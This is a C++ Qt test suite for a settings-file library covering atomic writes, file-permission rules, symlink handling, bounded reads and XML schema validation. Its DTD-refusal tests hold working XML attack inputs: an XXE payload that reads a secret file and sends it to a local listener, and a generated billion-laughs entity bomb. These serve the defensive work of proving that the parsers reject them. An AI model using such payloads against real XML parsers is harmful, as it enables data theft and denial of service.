// Shared settings-file helpers: atomic writing, factory copies, XML text cleaning, schema validation.

#include "loopbackhttpserver.h"
#include "messagecapture.h"
#include "settings/atomicfilewriter.h"
#include "settings/factorycopy.h"
#include "settings/nofollowfile.h"
#include "settings/schemavalidator.h"
#include "settings/xmlfiletype.h"
#include "settings/xmltext.h"

#include <QDateTime>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

QByteArray readFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

const QString schemaDir = QStringLiteral(VESK_CONFIG_SOURCE_DIR);
const QString advancedSchema = schemaDir + QStringLiteral("/advanced-settings-schema-definition.xsd");

// QVERIFY only returns from this helper, so a failed open records the failure while the calling
// test keeps running with the file unwritten.
void writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(content);
}

// Nine levels of ten references each: 10^9 copies of "lol" once expanded.
QByteArray billionLaughs()
{
    // lol0 is three letters and each level k holds ten references to level k-1, so lol1 expands to
    // 30 characters, lol2 to 300 and lol9 to 3×10^9 characters, about 3 GB, if a parser expanded
    // it.
    QByteArray declarations = "<!ENTITY lol0 \"lol\">";
    for (int level = 1; level <= 9; ++level) {
        QByteArray value;
        // For level 1 this builds "&lol0;" ten times, which becomes the value of the lol1
        // declaration.
        for (int i = 0; i < 10; ++i)
            value += "&lol" + QByteArray::number(level - 1) + ';';
        declarations += "<!ENTITY lol" + QByteArray::number(level) + " \"" + value + "\">";
    }
    // The top entity sits in an attribute of the root, so a parser that expands entities would
    // have to build the whole text just to read the first element.
    return "<!DOCTYPE AdvancedSetting [" + declarations + "]><AdvancedSetting ApplicationPath=\"&lol9;\"/>";
}

} // namespace

class TestSettingsHelpers : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // The longer content goes in first, then a shorter one. An in-place overwrite would leave
    // "secondcontent that is long", so an exact "second" shows the file was replaced whole.
    void atomicWriteReplacesWholeFileWithMode()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("Advanced.settings.xml"));
        QVERIFY(atomicfilewriter::write(path, "first content that is long", 0666));
        QVERIFY(atomicfilewriter::write(path, "second", 0666));
        QCOMPARE(readFile(path), QByteArray("second"));
        struct stat info;
        QCOMPARE(::stat(QFile::encodeName(path).constData(), &info), 0);
        // The 0666 mode is asked for and expected exactly, so the result must not depend on the
        // process umask. With a usual umask of 022, plain creation would give 0644.
        QCOMPARE(info.st_mode & 0777, mode_t(0666));
        // No temporary file is left behind.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden),
                 QStringList{QStringLiteral("Advanced.settings.xml")});
    }

    // A save that cannot be made whole is not made: the file keeps its bytes, no temporary
    // file stays, and the reason names the cause in the system's words. A folder this account
    // may not create files in (root passes every permission check, so as root the save runs
    // in a child without root's rights) is told apart; a file that the disk cannot hold (a
    // file-size limit here, a full disk alike) says so.
    void aSaveThatCannotBeMadeWholeLeavesTheFile_data()
    {
        QTest::addColumn<QString>("obstacle");
        QTest::addColumn<QString>("reason");
        // The expected reasons are compared as whole strings, so any change to the writer's
        // wording must be made here too.
        QTest::newRow("folder refuses new files")
            << "folder"
            << "no temporary file: this account may not create files in the folder (Permission denied)";
        QTest::newRow("content does not fit") << "size"
                                              << "temporary file not written: File too large";
    }

    void aSaveThatCannotBeMadeWholeLeavesTheFile()
    {
        QFETCH(QString, obstacle);
        QFETCH(QString, reason);
        QTemporaryDir dir;
        // Only the owner may write the folder. Once the child makes it 0555, or root's rights are
        // dropped, creating the temporary in it fails.
        QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
        const QString path = dir.filePath(QStringLiteral("Advanced.settings.xml"));
        writeFile(path, "the old content");
        QCOMPARE(::chmod(QFile::encodeName(path).constData(), 0666), 0);

        // In a child: a dropped account or a file-size limit must not stay with the test.
        int pipe[2];
        // The child's reason string is lost when it exits, so it is sent back through this pipe.
        QCOMPARE(::pipe(pipe), 0);
        // Dropped ids and a file-size limit cannot be undone for a process, so they are set up
        // only in the child and never reach the test runner.
        const pid_t child = ::fork();
        QVERIFY(child >= 0);
        if (child == 0) {
            ::close(pipe[0]);
            bool ready = true;
            // As root, directory modes are not enforced, so the child drops to an unprivileged
            // group and user id. The group goes first because after setuid the process may no
            // longer change it.
            if (obstacle == QLatin1String("folder") && ::geteuid() == 0)
                ready = ::setgid(65534) == 0 && ::setuid(65534) == 0;
            else if (obstacle == QLatin1String("folder"))
                ready = ::chmod(QFile::encodeName(dir.path()).constData(), 0555) == 0;
            if (obstacle == QLatin1String("size")) {
                // With SIGXFSZ ignored, a write past the limit fails with EFBIG instead of killing
                // the child, so the writer can report "File too large".
                std::signal(SIGXFSZ, SIG_IGN);
                // A four-byte limit is below the fifteen bytes of "the new content", so writing
                // the temporary fails. The old file is untouched because nothing writes to it.
                const struct rlimit limit {
                    4, 4
                };
                ready = ::setrlimit(RLIMIT_FSIZE, &limit) == 0;
            }
            QString why;
            // A failed setup skips the write, and the exit status then tells the parent that the
            // case never ran.
            const bool written = ready && atomicfilewriter::write(path, "the new content", 0666, &why);
            const QByteArray said = why.toUtf8();
            // The check passes only if the whole reason went out in one write; an empty reason
            // sends zero bytes and still counts.
            const bool told = ::write(pipe[1], said.constData(), size_t(said.size())) == said.size();
            ::_exit(ready && !written && told ? 0 : 1);
        }
        ::close(pipe[1]);
        QByteArray said;
        char buffer[512];
        // The loop reads until end of file, which comes once the child exits. That only happens
        // because the parent closed its own write end first.
        for (ssize_t n; (n = ::read(pipe[0], buffer, sizeof buffer)) > 0;)
            said.append(buffer, n);
        ::close(pipe[0]);
        int status = 0;
        // Reaping the child before checking makes sure its exit status and every byte it wrote are
        // in.
        QCOMPARE(::waitpid(child, &status, 0), child);
        ::chmod(QFile::encodeName(dir.path()).constData(), 0755);
        // Exit 0 means all three held: the setup worked, the write was refused and the reason was
        // sent.
        QVERIFY(WIFEXITED(status));
        QCOMPARE(WEXITSTATUS(status), 0);
        QCOMPARE(QString::fromUtf8(said), reason);
        QCOMPARE(readFile(path), QByteArray("the old content"));
        // Only the settings file is listed, with hidden files included, so no temporary was left
        // behind.
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QFileInfo(path).fileName()});
    }

    // Who may have written a settings file decides whether it is used. A file of another
    // account is used only in a folder of root's that others may not write (the shared
    // folder, where only root and its group make files), and only while nobody outside the
    // folder's group may write it. Root only: files are given to other accounts.
    void filesOfOtherAccountsAreUsedOnlyFromTheGroupsFolder_data()
    {
        // The folder's group is always set to 47200 below; only its owner and mode vary by row.
        QTest::addColumn<uint>("folderOwner");
        QTest::addColumn<uint>("folderMode");
        QTest::addColumn<uint>("fileOwner");
        QTest::addColumn<uint>("fileGroup");
        QTest::addColumn<uint>("fileMode");
        QTest::addColumn<bool>("refused");
        // The folder's group is 47200, the group of the desktop users.
        QTest::newRow("root's file") << 0u << 02775u << 0u << 47200u << 0664u << false;
        QTest::newRow("a member's file") << 0u << 02775u << 47201u << 47200u << 0664u << false;
        // Write access for the owner alone is still accepted when the file is in the group's
        // folder and carries that group.
        QTest::newRow("a member's file, only the owner writes") << 0u << 02775u << 47201u << 47200u << 0644u << false;
        // A group other than the folder's is refused, even with the same owner and folder.
        QTest::newRow("a member's file given another group") << 0u << 02775u << 47201u << 100u << 0664u << true;
        // Write access for others is refused even on root's own file.
        QTest::newRow("a file everybody may write") << 0u << 02775u << 0u << 47200u << 0666u << true;
        // A root folder without group write or the setgid bit is not the group's folder, so
        // another account's file there is refused.
        QTest::newRow("another's file where only root makes files") << 0u << 0755u << 47201u << 47200u << 0644u << true;
        // A sticky folder that anybody may write is refused for another account's file.
        QTest::newRow("another's file in a folder everybody may write")
            << 0u << 01777u << 47201u << 47200u << 0644u << true;
        // A folder owned by an account other than root is refused, whatever its mode.
        QTest::newRow("another's file in another's folder") << 47201u << 02775u << 47201u << 47200u << 0644u << true;
    }

    void filesOfOtherAccountsAreUsedOnlyFromTheGroupsFolder()
    {
        QFETCH(uint, folderOwner);
        QFETCH(uint, folderMode);
        QFETCH(uint, fileOwner);
        QFETCH(uint, fileGroup);
        QFETCH(uint, fileMode);
        QFETCH(bool, refused);
        // Only root can chown files to other ids, so the whole table is skipped for other
        // accounts.
        if (::geteuid() != 0)
            QSKIP("only root gives files to other accounts");
        QTemporaryDir dir;
        const QString folder = dir.filePath(QStringLiteral("shared"));
        QVERIFY(QDir().mkdir(folder));
        const QString path = folder + QStringLiteral("/Advanced.settings.xml");
        writeFile(path, "<AdvancedSetting/>");
        QCOMPARE(::chown(QFile::encodeName(folder).constData(), folderOwner, 47200), 0);
        QCOMPARE(::chmod(QFile::encodeName(folder).constData(), folderMode), 0);
        QCOMPARE(::chown(QFile::encodeName(path).constData(), fileOwner, fileGroup), 0);
        QCOMPARE(::chmod(QFile::encodeName(path).constData(), fileMode), 0);
        MessageCapture log;
        QCOMPARE(settingsfiles::refusedAsWritableByOthers(path), refused);
        // Each refusal logs exactly one warning, and an accepted file logs none.
        QCOMPARE(log.messages(QtWarningMsg).size(), refused ? 1 : 0);
    }

    // The files the desktop users write lie in the shared folder; the service's own beside
    // the programs; schemas in config/.
    void theSharedFilesLieInTheSharedFolder()
    {
        // The folder is only used as text; nothing is created under it.
        const QString dir = QStringLiteral("/opt/vesk-mavo/bin");
        QCOMPARE(settingsfiles::filePath(dir, XMLFileType::ADVANCED_SETTINGS),
                 QStringLiteral("/opt/vesk-mavo/bin/shared/Advanced.settings.xml"));
        QCOMPARE(settingsfiles::templatePath(dir, XMLFileType::MONITORED_SERVERS),
                 QStringLiteral("/opt/vesk-mavo/bin/shared/ServerMonitoringDataFormatFile.xml"));
        // The pairing file lies beside the programs themselves, not in the shared folder.
        QCOMPARE(settingsfiles::filePath(dir, XMLFileType::PAIRING),
                 QStringLiteral("/opt/vesk-mavo/bin/PairedInfoDetails.xml"));
        QCOMPARE(settingsfiles::schemaPath(dir, XMLFileType::ADVANCED_SETTINGS),
                 QStringLiteral("/opt/vesk-mavo/bin/config/advanced-settings-schema-definition.xsd"));
    }

    // What a writer killed before its rename left goes at the next start; a write in
    // progress (a fresh temporary), other files and links stay. Each file's temporaries lie
    // beside it: the advanced settings' in the shared folder.
    void staleTemporariesAreRemovedAtStart()
    {
        QTemporaryDir dir;
        const QString shared = dir.filePath(QStringLiteral("shared"));
        QVERIFY(QDir().mkdir(shared));
        // The helper writes a file, then sets its modification time ageSeconds into the past; that
        // age decides what counts as stale.
        const auto make = [](const QString &folder, const QString &name, qint64 ageSeconds) {
            const QString path = folder + QLatin1Char('/') + name;
            writeFile(path, "<AdvancedSetting");
            QFile file(path);
            QVERIFY(file.open(QIODevice::ReadWrite));
            QVERIFY(
                file.setFileTime(QDateTime::currentDateTime().addSecs(-ageSeconds), QFileDevice::FileModificationTime));
        };
        make(shared, QStringLiteral("Advanced.settings.xml"), 3600);
        // An hour-old temporary of a named file, in that file's own folder, is removed.
        make(shared, QStringLiteral(".Advanced.settings.xml.Ab12Cd"), 3600);
        // Sixty seconds old is already stale, while fresh1 at zero stays. So the cutoff lies
        // between zero and one minute.
        make(shared, QStringLiteral(".Advanced.settings.xml.x9Y8z7"), 60);
        // The device-state file's temporaries lie in the top folder, not the shared one; this one
        // is removed and gives the second log line.
        make(dir.path(), QStringLiteral(".VyxState.settings.xml.Qw3rTy"), 3600);
        make(shared, QStringLiteral(".Advanced.settings.xml.fresh1"), 0);
        make(shared, QStringLiteral(".ServerMontoringDataFile.xml.Ab12Cd"), 3600); // not one of the files named
        // "toolong" has seven characters against six in the other suffixes, so the name does not
        // match a temporary's.
        make(shared, QStringLiteral(".Advanced.settings.xml.toolong"), 3600);      // not a temporary's name
        make(dir.path(), QStringLiteral(".Advanced.settings.xml.Ab12Cd"), 3600);   // not where the file lies
        make(dir.path(), QStringLiteral("victim"), 3600);
        // The link carries a pairing temporary's name and points at an hour-old file. Both stay: a
        // link is neither removed nor followed to its target's age.
        QVERIFY(QFile::link(dir.filePath(QStringLiteral("victim")),
                            dir.filePath(QStringLiteral(".PairedInfoDetails.xml.Zz9Zz9"))));

        MessageCapture log;
        // Only these three file types are swept; the server-monitoring file is not among them, so
        // its temporaries stay.
        settingsfiles::removeStaleTemporaries(
            dir.path(), {XMLFileType::ADVANCED_SETTINGS, XMLFileType::DEVICE_STATE, XMLFileType::PAIRING});
        const auto left = [](const QString &folder) {
            QStringList names = QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
            // Sorting makes the comparison independent of the order in which the directory lists
            // its entries.
            names.sort();
            return names;
        };
        QCOMPARE(left(shared), (QStringList{".Advanced.settings.xml.fresh1", ".Advanced.settings.xml.toolong",
                                            ".ServerMontoringDataFile.xml.Ab12Cd", "Advanced.settings.xml"}));
        QCOMPARE(left(dir.path()),
                 (QStringList{".Advanced.settings.xml.Ab12Cd", ".PairedInfoDetails.xml.Zz9Zz9", "victim"}));
        // There is one info line per file that lost temporaries, with its count, in the order the
        // types were given. The pairing file lost none, so it has no line.
        QCOMPARE(log.messages(QtInfoMsg),
                 (QStringList{QStringLiteral("Removed 2 stale temporary files of [%1]")
                                  .arg(shared + QStringLiteral("/Advanced.settings.xml")),
                              QStringLiteral("Removed 1 stale temporary files of [%1]")
                                  .arg(dir.filePath(QStringLiteral("VyxState.settings.xml")))}));
    }

    void symlinkInPlaceIsReplacedNotFollowed()
    {
        QTemporaryDir dir;
        const QString victim = dir.filePath(QStringLiteral("victim"));
        QFile victimFile(victim);
        QVERIFY(victimFile.open(QIODevice::WriteOnly));
        victimFile.write("untouched");
        victimFile.close();
        // The victim is readable and writable by its owner only. Had setMode followed the link,
        // the check at the end would see others' bits set.
        QFile::setPermissions(victim, QFileDevice::ReadOwner | QFileDevice::WriteOwner);
        const QString path = dir.filePath(QStringLiteral("VyxState.settings.xml"));
        QVERIFY(QFile::link(victim, path));

        // Each no-follow helper refuses the link itself rather than acting on its target.
        QVERIFY(!nofollowfile::readAll(path));
        QVERIFY(!nofollowfile::setMode(path, 0666));
        QVERIFY(!nofollowfile::isRegularFile(path));
        // The write succeeds by putting a regular file in the link's place, which leaves the
        // victim unchanged.
        QVERIFY(atomicfilewriter::write(path, "<VyxConfigurationSetting/>", 0666));

        QCOMPARE(readFile(victim), QByteArray("untouched"));
        QCOMPARE(QFileInfo(victim).permissions() & (QFileDevice::ReadOther | QFileDevice::WriteOther),
                 QFileDevice::Permissions());
        QVERIFY(!QFileInfo(path).isSymLink());
        QCOMPARE(*nofollowfile::readAll(path), QByteArray("<VyxConfigurationSetting/>"));
    }

    // Whatever stands in place of a settings file, the read ends at once and holds at most
    // the bound: a huge or sparse file is refused before a byte of it is read (a reader that
    // took a sparse 2 GiB file whole held 4 GB), a pipe without a writer is not waited on.
    void readsAreBounded_data()
    {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<qint64>("size");
        QTest::addColumn<bool>("read");
        QTest::addColumn<bool>("refusedForSize"); // and says so

        // The bound comes from the reader itself, so the rows follow it if it changes.
        const qint64 bound = nofollowfile::maxFileBytes;
        QTest::newRow("empty") << QStringLiteral("file") << qint64(0) << true << false;
        QTest::newRow("at the bound") << QStringLiteral("file") << bound << true << false;
        QTest::newRow("a byte beyond it") << QStringLiteral("file") << bound + 1 << false << true;
        // 1 << 30 is 1073741824, so this is 2147483648 bytes. Resizing makes the file sparse, so
        // the disk holds next to nothing, but reading it whole would take that much memory.
        QTest::newRow("sparse, 2 GiB") << QStringLiteral("sparse") << (qint64(2) << 30) << false << true;
        // A fifo that nobody writes must return at once with no content and no size warning.
        QTest::newRow("a pipe without a writer") << QStringLiteral("fifo") << qint64(0) << false << false;
    }

    void readsAreBounded()
    {
        QFETCH(QString, kind);
        QFETCH(qint64, size);
        QFETCH(bool, read);
        QFETCH(bool, refusedForSize);

        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("Advanced.settings.xml"));
        if (kind == QLatin1String("fifo")) {
            QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
        } else {
            QFile file(path);
            QVERIFY(file.open(QIODevice::WriteOnly));
            if (kind == QLatin1String("sparse")) {
                // resize extends the file without writing data; some file systems cannot hold that
                // size, and then the row is skipped.
                if (!file.resize(size))
                    QSKIP("this file system holds no file of that size");
            } else {
                QCOMPARE(file.write(QByteArray(size, 'x')), size);
            }
        }
        MessageCapture log;
        const std::optional<QByteArray> content = nofollowfile::readAll(path);
        QCOMPARE(content.has_value(), read);
        // An equal size shows that a file exactly at the bound is read whole, with nothing cut
        // off.
        if (content)
            QCOMPARE(content->size(), size);
        // The size is printed as given, for example 2147483648 for the sparse row.
        const QString refusal =
            QStringLiteral("Refused %1: %2 bytes, more than a settings file holds (4194304)").arg(path).arg(size);
        QCOMPARE(log.messages(QtWarningMsg), refusedForSize ? QStringList{refusal} : QStringList());
    }

    // Files whose size the kernel does not tell are read to their end, within the bound.
    void procFilesAreReadWhole()
    {
        // Files under /proc report size 0 to stat, so a reader that trusted that size would return
        // nothing here.
        const std::optional<QByteArray> status = nofollowfile::readAll(QStringLiteral("/proc/self/status"));
        QVERIFY(status);
        QVERIFY(status->startsWith("Name:"));
        QVERIFY(status->contains("\nUid:"));
    }

    void stripInvalidXmlChars_data()
    {
        QTest::addColumn<QString>("input");
        QTest::addColumn<QString>("expected");
        QTest::newRow("plain") << QStringLiteral("/opt/vesk/app") << QStringLiteral("/opt/vesk/app");
        QTest::newRow("tab, newline, return kept") << QStringLiteral("a\tb\nc\rd") << QStringLiteral("a\tb\nc\rd");
        // The literal is split so that "\x01" "b" does not become the single escape \x01b. The
        // explicit length of 7 keeps the embedded NUL, which would otherwise end the string.
        QTest::newRow("controls removed") << QString::fromLatin1("a\x01"
                                                                 "b\x1f"
                                                                 "c\x00"
                                                                 "d",
                                                                 7)
                                          << QStringLiteral("abcd");
        // U+FFFE and U+FFFF are not allowed as XML characters, so both go.
        QTest::newRow("U+FFFE and U+FFFF removed")
            << QString(QChar(0xFFFE)) + QStringLiteral("x") + QChar(0xFFFF) << QStringLiteral("x");
        // A high surrogate without a low one after it, and a low one standing alone, are each
        // removed.
        QTest::newRow("lone surrogates removed")
            << QString(QChar(0xD800)) + QStringLiteral("y") + QChar(0xDC00) << QStringLiteral("y");
        // A proper surrogate pair encodes a valid character beyond U+FFFF and must stay as it is.
        const QString astral = QString::fromUcs4(U"\U0001F600");
        QTest::newRow("astral plane kept") << astral << astral;
        QTest::newRow("umlaut kept") << QStringLiteral("Prüfung") << QStringLiteral("Prüfung");
    }

    void stripInvalidXmlChars()
    {
        QFETCH(QString, input);
        QFETCH(QString, expected);
        QCOMPARE(xmltext::stripInvalidXmlChars(input), expected);
    }

    void intAttributeReadsBadNumbersAsZero_data()
    {
        QTest::addColumn<QString>("xml");
        QTest::addColumn<int>("expected");
        QTest::newRow("number") << QStringLiteral("<a v=\"300\"/>") << 300;
        QTest::newRow("negative") << QStringLiteral("<a v=\"-4\"/>") << -4;
        QTest::newRow("letters") << QStringLiteral("<a v=\"abc\"/>") << 0;
        // A trailing tail makes the whole value read as 0, not 12.
        QTest::newRow("number with tail") << QStringLiteral("<a v=\"12abc\"/>") << 0;
        QTest::newRow("empty") << QStringLiteral("<a v=\"\"/>") << 0;
        // A missing attribute reads as 0, the same as an empty or malformed one.
        QTest::newRow("missing") << QStringLiteral("<a/>") << 0;
    }

    void intAttributeReadsBadNumbersAsZero()
    {
        QFETCH(QString, xml);
        QFETCH(int, expected);
        QDomDocument document;
        QVERIFY(document.setContent(xml));
        QCOMPARE(xmltext::intAttribute(document.documentElement(), QStringLiteral("v")), expected);
    }

    void validation_data()
    {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("schema");
        QTest::addColumn<bool>("valid");
        const QString advanced = QStringLiteral("advanced-settings-schema-definition.xsd");
        // The schema accepts a non-numeric EnableWDT; such a value is read as 0 by intAttribute.
        QTest::newRow("valid") << QByteArray("<AdvancedSetting AlwaysShow=\"1\" EnableWDT=\"abc\"/>") << advanced
                               << true;
        QTest::newRow("unknown attribute") << QByteArray("<AdvancedSetting Foo=\"1\"/>") << advanced << false;
        QTest::newRow("wrong root") << QByteArray("<Advanced/>") << advanced << false;
        QTest::newRow("truncated") << QByteArray("<AdvancedSetting AlwaysShow=\"1\"") << advanced << false;
        QTest::newRow("not xml") << QByteArray("garbage") << advanced << false;
        // A schema that cannot be read counts as not valid; the document is never accepted without
        // one.
        QTest::newRow("missing schema") << QByteArray("<AdvancedSetting/>") << QStringLiteral("no-such.xsd") << false;
        // The failover list's child element names are free, so arbitrary names validate.
        QTest::newRow("failover list with any names")
            << QByteArray("<MavoPlayerFailoverCapability><A>ZUMIK</A><B>QOFEX</B></MavoPlayerFailoverCapability>")
            << QStringLiteral("VyxPlayerFailover-schema-definition.xsd") << true;
        // A pairing file must hold at least one entry.
        QTest::newRow("pairing without entries")
            << QByteArray("<ConfiguredVYXKeysDetails/>") << QStringLiteral("PairedInfo-schema-definition.xsd") << false;
        QTest::newRow("bare EDID root") << QByteArray("<EDIDInfo/>")
                                        << QStringLiteral("EDID-settings-schema-definition.xsd") << true;
    }

    void validation()
    {
        QFETCH(QByteArray, content);
        QFETCH(QString, schema);
        QFETCH(bool, valid);
        const schemavalidator::Result result = schemavalidator::validate(content,
                                                                         schemaDir + QLatin1Char('/') + schema);
        // Any result other than Valid counts as invalid here, whichever kind of failure it is.
        QCOMPARE(result == schemavalidator::Result::Valid, valid);
    }

    // A settings file that makes its reader fetch a root-only file and send it to a
    // listener: the DTD is never fetched, nothing reaches the listener, and the file
    // is invalid to the validator and to the DOM reader alike.
    void documentTypeDeclarationsAreRefused_data()
    {
        QTest::addColumn<QByteArray>("content"); // DIR and PORT stand for the test's folder and listener
        QTest::newRow("external DTD sending a file") << QByteArray(
            "<!DOCTYPE AdvancedSetting SYSTEM \"file://DIR/send.dtd\"><AdvancedSetting AlwaysShow=\"1\"/>");
        QTest::newRow("parameter entity from the listener") << QByteArray(
            "<!DOCTYPE AdvancedSetting [<!ENTITY % fetch SYSTEM \"http://127.0.0.1:PORT/fetch\"> %fetch;]>"
            "<AdvancedSetting AlwaysShow=\"1\"/>");
        // Even a harmless internal subset is refused, so the refusal rests on the declaration
        // itself, not on what it would fetch.
        QTest::newRow("internal subset only") << QByteArray(
            "<!DOCTYPE AdvancedSetting [<!ENTITY path \"/opt\">]><AdvancedSetting ApplicationPath=\"&path;\"/>");
        QTest::newRow("bare declaration")
            << QByteArray("<!DOCTYPE AdvancedSetting><AdvancedSetting AlwaysShow=\"1\"/>");
        QTest::newRow("billion laughs") << billionLaughs();
    }

    void documentTypeDeclarationsAreRefused()
    {
        QFETCH(QByteArray, content);
        QTemporaryDir dir;
        // The listener records every request it receives, which shows whether any reader reached
        // out over the network.
        LoopbackHttpServer listener;
        QVERIFY(listener.isListening());
        const QByteArray port = QByteArray::number(listener.port());
        writeFile(dir.filePath(QStringLiteral("secret")), "root-only");
        // send.dtd loads the secret into a parameter entity, then declares a second one whose URL
        // carries the secret to the listener. &#x25; stands for the percent sign inside the entity
        // value.
        writeFile(dir.filePath(QStringLiteral("send.dtd")),
                  "<!ENTITY % secret SYSTEM \"file://" + QFile::encodeName(dir.path())
                      + "/secret\">"
                        "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:"
                      + port
                      + "/?%secret;'>\">"
                        "%wrap; %send;");
        // The placeholders are filled in here, because the folder and port exist only while this
        // test runs.
        content.replace("DIR", QFile::encodeName(dir.path())).replace("PORT", port);

        QElapsedTimer clock;
        clock.start();
        QCOMPARE(schemavalidator::validate(content, advancedSchema), schemavalidator::Result::Invalid);
        QVERIFY(!xmltext::parseDocument(content));
        // Five seconds is far less than expanding billion laughs or waiting on a fetch would take.
        QVERIFY2(clock.elapsed() < 5000, "refused at once, nothing expanded");
        // A request would have come at once; give a loaded machine time to deliver it.
        QTest::qWait(300);
        QCOMPARE(listener.requests(), QStringList());

        // The same root without the declaration is fine, also checked again and again.
        for (int i = 0; i < 3; ++i)
            QCOMPARE(schemavalidator::validate("<AdvancedSetting AlwaysShow=\"1\"/>", advancedSchema),
                     schemavalidator::Result::Valid);
        // The DOM reader still accepts the same root without the declaration, so the refusal is
        // not a blanket one.
        QVERIFY(xmltext::parseDocument("<AdvancedSetting AlwaysShow=\"1\"/>"));
    }

    void schemaLocationNamedByTheDocumentIsNotFetched()
    {
        LoopbackHttpServer listener;
        QVERIFY(listener.isListening());
        // The document names a schema on the listener; validation must use only the schema it is
        // given.
        const QByteArray content = "<AdvancedSetting xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" "
                                   "xsi:noNamespaceSchemaLocation=\"http://127.0.0.1:"
                                   + QByteArray::number(listener.port()) + "/other.xsd\" AlwaysShow=\"1\"/>";
        // The result is not checked here; only whether any request reached the listener.
        schemavalidator::validate(content, advancedSchema);
        QTest::qWait(300);
        QCOMPARE(listener.requests(), QStringList());
    }

    void factoryCopyRestoreReportsWhetherAnythingChanged()
    {
        QTemporaryDir dir;
        QVERIFY(QDir(dir.path()).mkpath(QStringLiteral("config")));
        const QString name = QStringLiteral("Advanced.settings.xml");
        const QString path = dir.filePath(name);

        const QString factoryPath = dir.filePath(QStringLiteral("config/") + name);
        // With no factory copy, restore reports false and creates nothing.
        QVERIFY(!factorycopy::restore(factoryPath, path, 0666)); // nothing to restore from
        QVERIFY(!QFile::exists(path));

        QFile factory(factoryPath);
        QVERIFY(factory.open(QIODevice::WriteOnly));
        factory.write("<AdvancedSetting/>");
        factory.close();
        QVERIFY(factorycopy::restore(factoryPath, path, 0666)); // missing file restored
        QCOMPARE(readFile(path), QByteArray("<AdvancedSetting/>"));
        // When the file already matches the factory copy, restore reports false: nothing changed.
        QVERIFY(!factorycopy::restore(factoryPath, path, 0666)); // already in place

        QFile broken(path);
        QVERIFY(broken.open(QIODevice::WriteOnly));
        broken.write("<Advanced");
        broken.close();
        // Truncated content is replaced with the factory copy and reported as a change.
        QVERIFY(factorycopy::restore(factoryPath, path, 0666));
        QCOMPARE(readFile(path), QByteArray("<AdvancedSetting/>"));
    }

    void factoryCopiesValidate()
    {
        // The list holds each factory copy followed by its schema, so the loop steps by two.
        const QStringList pairs = {QStringLiteral("Advanced.settings.xml"),
                                   QStringLiteral("advanced-settings-schema-definition.xsd"),
                                   QStringLiteral("VyxPlayerFailover.xml"),
                                   QStringLiteral("VyxPlayerFailover-schema-definition.xsd"),
                                   QStringLiteral("WatchDogTimer.data.xml"),
                                   QStringLiteral("WatchDogTimer-data-schema-definition.xsd"),
                                   QStringLiteral("WatchDogApplicationXMLFormat.xml"),
                                   QStringLiteral("WatchDogApplicationXMLFormat-schema-definition.xsd"),
                                   QStringLiteral("ServerMontoringDataFile.xml"),
                                   QStringLiteral("ServerMonitoringDataSchemaFile-schema-definition.xsd"),
                                   QStringLiteral("ServerMonitoringDataFormatFile.xml"),
                                   QStringLiteral("ServerMonitoringDataFormatSchemaFile-schema-definition.xsd")};
        for (int i = 0; i < pairs.size(); i += 2) {
            const QByteArray content = readFile(schemaDir + QLatin1Char('/') + pairs.at(i));
            // An empty read means the factory copy is missing or empty, and it is caught before
            // validation.
            QVERIFY(!content.isEmpty());
            QCOMPARE(schemavalidator::validate(content, schemaDir + QLatin1Char('/') + pairs.at(i + 1)),
                     schemavalidator::Result::Valid);
        }
    }
};

// The test runs under QCoreApplication, with no GUI needed.
QTEST_GUILESS_MAIN(TestSettingsHelpers)
#include "tst_settingshelpers.moc"
